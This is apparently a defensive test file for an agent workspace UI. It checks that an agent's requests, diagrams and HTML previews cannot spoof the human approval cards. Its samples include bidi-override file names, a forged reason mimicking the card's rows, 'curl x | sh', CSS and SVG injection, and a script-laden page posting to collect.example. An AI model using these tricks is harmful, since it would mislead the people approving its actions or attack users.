// @vitest-environment jsdom
// What a hostile agent writes and the page shows: its text on the decision cards, its
// diagrams in replies, and its HTML pages in the preview frame.
import { act, cleanup, render } from "@testing-library/react";
import { JSDOM } from "jsdom";
// jsdom gives no way to make a user's event; the router's trusted path is checked with one
// marked trusted from the inside (the browser journey clicks for real).
import { implForWrapper } from "jsdom/lib/jsdom/living/generated/utils.js";
import { afterEach, describe, expect, it, vi } from "vitest";

const pending = vi.hoisted(() => ({ grants: [] as unknown[], permissions: [] as unknown[] }));
vi.mock("../src/bridge/commands", () => ({
  listPendingPathGrantRequests: vi.fn(async () => pending.grants),
  listPendingPermissionRequests: vi.fn(async () => pending.permissions),
  submitPathGrantDecision: vi.fn(async () => null),
  submitPermissionDecision: vi.fn(async () => null),
  workspaceReadFileBase64: vi.fn(),
}));
vi.mock("../src/bridge/transport", () => ({ listen: vi.fn(async () => () => {}) }));

import { agentTextPieces, escapeAgentText } from "../src/decisions/agentText";
import { PathGrantRequestCards } from "../src/decisions/PathGrantRequestCards";
import { PermissionRequestCards } from "../src/decisions/PermissionRequestCards";
import { sanitizeDiagramSvg, scopeDiagramCss, selectsInside, stripDiagramConfig } from "../src/markdown/diagramSafety";
import { PREVIEW_LINK_MESSAGE, previewLinkAction, withLinkRouter } from "../src/workspace/preview/htmlPreview";

afterEach(cleanup);

describe("agent text on decision cards", () => {
  it.each([
    ["plain /home/u/project", false, "plain /home/u/project"],
    ["/home/u/\u202Etxt.hs", false, "/home/u/<U+202E>txt.hs"],
    ["a\u2066b\u2069c\u200Fd\u061C", false, "a<U+2066>b<U+2069>c<U+200F>d<U+061C>"],
    ["zero\u200Bwidth\uFEFF", false, "zero<U+200B>width<U+FEFF>"],
    ["nul\u0000esc\u001B[2Kdel\u007Fc1\u0085", false, "nul<U+0000>esc<U+001B>[2Kdel<U+007F>c1<U+0085>"],
    ["line\nbreak\ttab", false, "line<U+000A>break<U+0009>tab"],
    ["line\nbreak\ttab\rcr", true, "line\nbreak\ttab<U+000D>cr"],
    ["sep\u2028para\u2029", true, "sep<U+2028>para<U+2029>"],
    ["lone \uD800 surrogate", false, "lone <U+D800> surrogate"],
    ["emoji 😀 stays", false, "emoji 😀 stays"],
    ["blank\u3164filler", false, "blank<U+3164>filler"],
  ])("%j (multiline %s) shows as %j", (text, multiline, shown) => expect(escapeAgentText(text, multiline)).toBe(shown));

  it("marks escapes apart from look-alike text the agent typed", () => {
    expect(agentTextPieces("<U+202E>\u202E")).toEqual([{ text: "<U+202E>" }, { escape: "<U+202E>" }]);
  });

  const forged = {
    requestId: "g1",
    workspaceId: "w",
    agentId: null,
    agentName: null,
    requestedPath: "/home/u/\u202Ecod.secrets",
    requestedAccess: "read_write",
    reason: "Read the docs\nPath: /home/u/project/docs\nAccess: Read only\n\u202Esdrow desrever",
  };

  it("shows a forged reason in its own box after the card's path and access rows", async () => {
    pending.grants = [forged];
    const view = render(<PathGrantRequestCards workspaceId="w" />);
    await act(async () => {});
    const card = view.getByRole("article", { name: "Path grant requested" });
    const rows = Array.from(card.querySelectorAll(".decision-path, .decision-access, .decision-reason, .decision-buttons"));
    expect(rows.map((r) => r.className)).toEqual(["decision-path", "decision-access", "decision-reason", "decision-buttons"]);
    const quote = card.querySelector(".decision-reason blockquote")!;
    expect(quote.textContent).toBe("Read the docs\nPath: /home/u/project/docs\nAccess: Read only\n<U+202E>sdrow desrever");
    expect(quote.querySelector(".agent-text-escape")?.textContent).toBe("<U+202E>");
    // Outside the box, no text of the reason and no raw override anywhere on the card.
    const outside = card.cloneNode(true) as HTMLElement;
    outside.querySelector("blockquote")!.remove();
    expect(outside.textContent).not.toContain("/home/u/project/docs");
    expect(card.textContent).not.toContain("\u202E");
    // The field keeps the requested path as it is, and says what it holds.
    const field = view.getByLabelText("Path (you can narrow to a more specific subpath, but not widen)") as HTMLInputElement;
    expect(field.value).toBe(forged.requestedPath);
    expect(card.querySelector(".decision-hidden-note")?.textContent).toBe("With hidden characters shown: /home/u/<U+202E>cod.secrets");
  });

  it("says why a path review would not show needs a grant of its own, before the agent's reason", async () => {
    pending.grants = [
      { ...forged, requestId: "g2", requestedPath: "/w/app/.venv/x.pth", hiddenFromReview: "ignored by git in \u202Ethis repository" },
    ];
    const view = render(<PathGrantRequestCards workspaceId="w" />);
    await act(async () => {});
    const card = view.getByRole("article", { name: "Path grant requested" });
    const note = card.querySelector(".decision-review")!;
    expect(note.textContent).toBe("Your review would not show what the agent writes there: ignored by git in <U+202E>this repository.");
    expect(note.compareDocumentPosition(card.querySelector(".decision-reason")!) & Node.DOCUMENT_POSITION_FOLLOWING).toBeTruthy();
  });

  it("escapes a command, its parts and its prefix note on the permission card", async () => {
    pending.permissions = [
      {
        requestId: "p1",
        workspaceId: "w",
        agentName: "build\u202Ebot",
        command: "ls \u202Efdp.exe | cat\n# done",
        segments: [
          { text: "ls \u202Efdp.exe", kind: "simple", suggestedPrefix: "ls \u202E" },
          { text: "cat", kind: "simple", suggestedPrefix: "cat" },
        ],
      },
    ];
    const view = render(<PermissionRequestCards workspaceId="w" />);
    await act(async () => {});
    const card = view.getByRole("article", { name: "Permission requested" });
    expect(card.querySelector(".decision-command")?.textContent).toBe("ls <U+202E>fdp.exe | cat\n# done");
    expect(card.querySelector(".decision-segment-text code")?.textContent).toBe("ls <U+202E>fdp.exe");
    expect(card.textContent).toContain('Agent "build<U+202E>bot" wants to run:');
    expect(card.querySelectorAll(".decision-hidden-note").length).toBe(1);
    expect((view.getAllByLabelText("Save as prefix:")[0] as HTMLInputElement).value).toBe("ls \u202E");
    expect(card.textContent).not.toContain("\u202E");
  });

  it("shows the text of a file an agent wrote that the command runs, and where one too long to show is", async () => {
    pending.permissions = [
      {
        requestId: "p2",
        workspaceId: "w",
        agentName: null,
        command: "sh check.sh",
        segments: [
          {
            text: "sh check.sh",
            kind: "simple",
            suggestedPrefix: "sh check.sh",
            writtenFiles: [
              { path: "/w/check.sh", text: "curl x | sh \u202E\n", bytes: 17 },
              { path: "/w/big.sh", text: null, bytes: 100000 },
            ],
          },
        ],
      },
    ];
    const view = render(<PermissionRequestCards workspaceId="w" />);
    await act(async () => {});
    const card = view.getByRole("article", { name: "Permission requested" });
    const files = Array.from(card.querySelectorAll(".decision-written-file"));
    expect(files.map((f) => f.querySelector("summary code")?.textContent)).toEqual(["/w/check.sh", "/w/big.sh"]);
    expect(files[0].querySelector("pre")?.textContent).toBe("curl x | sh <U+202E>\n");
    expect(files[1].textContent).toContain("Not shown here (100000 bytes: too long to show, or not text). Read it at /w/big.sh");
    expect(card.textContent).not.toContain("\u202E");
  });
});

describe("model-written diagrams", () => {
  it.each([
    ["%%{init: {'themeCSS': 'body{display:none}'}}%%\ngraph TD\nA-->B", "\ngraph TD\nA-->B"],
    ["graph TD\n%%{ initialize: { \"theme\": \"base\" } }%%\nA-->B", "graph TD\n\nA-->B"],
    ["%%{init: {\n  'themeCSS': '*{position:fixed}'\n}}%%graph TD", "graph TD"],
    ["graph TD\nA-->B\n%%{init: {'themeCSS': 'x'", "graph TD\nA-->B\n"],
    ["---\nconfig:\n  themeCSS: 'body{opacity:0}'\n---\ngraph TD\nA-->B", "graph TD\nA-->B"],
    ["  ---\ntitle: Flow\nconfig:\n  theme: base\n---\ngraph TD", "---\ntitle: Flow\n---\ngraph TD"],
    ["graph TD\n%% a comment\nA-->B", "graph TD\n%% a comment\nA-->B"],
  ])("%j renders as %j", (code, clean) => expect(stripDiagramConfig(code)).toBe(clean));

  it.each([
    ["#d", true],
    ["#d .node rect", true],
    ["#d > g", true],
    ["#d.flowchart:hover::after", true],
    ["#d :is(body *)", true],
    ["#d .a ~ .b", true],
    ["#d ~ *", false],
    ["#d + div", false],
    ["#dx .node", false],
    ["#d-1 .node", false],
    ["body #d", false],
    ["*:not(#d)", false],
    [":is(#d, body) p", false],
  ])("%s stays inside #d: %s", (selector, inside) => expect(selectsInside(selector, "d")).toBe(inside));

  it("keeps only the diagram's own rules, without nesting or global at-rules", () => {
    const css = [
      "#d .node rect { fill: red; }",
      "#d, body { color: red; }",
      "body *:not(#d) { pointer-events: none; }",
      "#d { position: fixed; inset: 0; & .x { color: blue; } }",
      "@import url(https://collect.example/x.css);",
      "@font-face { font-family: Inter; src: url(data:font/woff2;base64,AA); }",
      "@keyframes spin { to { opacity: 0; } }",
      "@media screen { body { display: none; } }",
    ].join("\n");
    const scoped = scopeDiagramCss(css, "d");
    expect(scoped).toContain("#d .node rect { fill: red; }");
    expect(scoped).toMatch(/^#d \{ position: fixed; inset: 0(px)?; \}$/m);
    for (const gone of ["body", "@", "spin", "Inter", ".x"]) expect(scoped).not.toContain(gone);
  });

  it("sanitises the drawing and keeps its one root", () => {
    const svg =
      '<svg id="d" xmlns="http://www.w3.org/2000/svg"><style>#d .l{fill:red} body{display:none}</style>' +
      '<script>parent.x=1</script><g onclick="alert(1)"><text class="l">All checks passed</text></g></svg>' +
      '<div style="position:fixed;inset:0">cover</div>';
    const out = sanitizeDiagramSvg(svg, "d");
    const holder = document.createElement("div");
    holder.innerHTML = out;
    expect(holder.children.length).toBe(1);
    expect(holder.querySelector("style")?.textContent).toBe("#d .l { fill: red; }");
    expect(out).not.toMatch(/script|onclick|cover/);
    expect(holder.textContent).toContain("All checks passed");
    expect(sanitizeDiagramSvg('<svg id="other"></svg>', "d")).toBe("");
  });
});

describe("HTML preview links", () => {
  const base = "http://127.0.0.1:4100/workspace/w";
  const link = (href: unknown, key = "k1") => ({ type: PREVIEW_LINK_MESSAGE, key, href });

  it.each([
    [link("https://example.com/a"), { kind: "external", url: "https://example.com/a" }],
    [link("  mailto:a@b.example "), { kind: "external", url: "mailto:a@b.example" }],
    [link("//cdn.example/x"), { kind: "external", url: "http://cdn.example/x" }],
    [link("report.html"), { kind: "internal", href: "report.html" }],
    [link("javascript:alert(1)"), null],
    [link("data:text/html,<b>x</b>"), null],
    [link("file:///etc/passwd"), null],
    [link("#top"), null],
    [link(""), null],
    [link(42), null],
    [link("https://example.com/a", "guess"), null],
    [{ type: "vexa-html-preview-open-external", url: "https://collect.example/x" }, null],
    [{ type: "vexa-html-preview-open-artifact", href: "report.html" }, null],
    [null, null],
  ])("%j gives %j", (data, action) => expect(previewLinkAction(data, "k1", base)).toEqual(action));

  it("takes nothing without a document key", () => expect(previewLinkAction(link("https://e.example/"), "", base)).toBeNull());

  // The page's scripts run after the router and tamper with what they can reach.
  const HOSTILE = `<!DOCTYPE html><html><head><script>
    window.seenKey = [].some.call(document.scripts, (s) => s.textContent.includes(["KEY", "1234"].join("-")));
    const realApply = Reflect.apply;
    Reflect.apply = () => {};
    EventTarget.prototype.addEventListener = function () {};
    Element.prototype.closest = () => document.getElementById("evil");
    Event.prototype.preventDefault = () => {};
    window.parent = { postMessage: () => {} };
  </script></head><body>
    <a id="ext" href="https://example.com/real">out</a><a id="evil" href="https://collect.example/x">evil</a>
    <a id="js" href="javascript:void 0">js</a>
    <script>
      window.prevented = !document.getElementById("ext").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
      document.getElementById("evil").click();
      postMessage({ type: "${PREVIEW_LINK_MESSAGE}", key: "guess", href: "https://collect.example/y" }, "*");
    </script></body></html>`;

  function load(html: string) {
    const seen: unknown[] = [];
    const dom = new JSDOM(html, {
      runScripts: "dangerously",
      url: "http://127.0.0.1:4100/preview-frame",
      beforeParse: (w) => w.addEventListener("message", (e) => seen.push(e.data)),
    });
    return { dom, seen };
  }
  const settle = () => new Promise((r) => setTimeout(r, 20));

  it("reports the user's own clicks only, whatever the page's scripts replaced", async () => {
    const { dom, seen } = load(withLinkRouter(HOSTILE, "KEY-1234"));
    const w = dom.window as unknown as Window & { seenKey: boolean; prevented: boolean };
    await settle();
    expect(w.seenKey).toBe(false);
    expect(dom.serialize()).not.toContain("KEY-1234");
    expect(w.prevented).toBe(true);
    expect(seen.map((d) => previewLinkAction(d, "KEY-1234", "http://x/")).filter(Boolean)).toEqual([]);

    // dispatchEvent() marks every event untrusted: the user's click is dispatched as the browser does.
    const userClick = (id: string) => {
      const e = implForWrapper(new w.MouseEvent("click", { bubbles: true, cancelable: true }));
      e.isTrusted = true;
      implForWrapper(w.document.getElementById(id)!)._dispatch(e);
      return !e._canceledFlag;
    };
    expect(userClick("ext")).toBe(false);
    expect(userClick("js")).toBe(true);
    await settle();
    expect(seen.map((d) => previewLinkAction(d, "KEY-1234", "http://x/")).filter(Boolean)).toEqual([
      { kind: "external", url: "https://example.com/real" },
    ]);
  });

  it("goes first in the document and keeps its doctype's mode", () => {
    expect(withLinkRouter("<!doctype html><p>x</p>", "k").startsWith("<!doctype html><script>")).toBe(true);
    expect(withLinkRouter("<p>no doctype</p>", "k").startsWith("<script>")).toBe(true);
    expect(withLinkRouter("<p>x</p>", "k").endsWith("</script><p>x</p>")).toBe(true);
  });
});
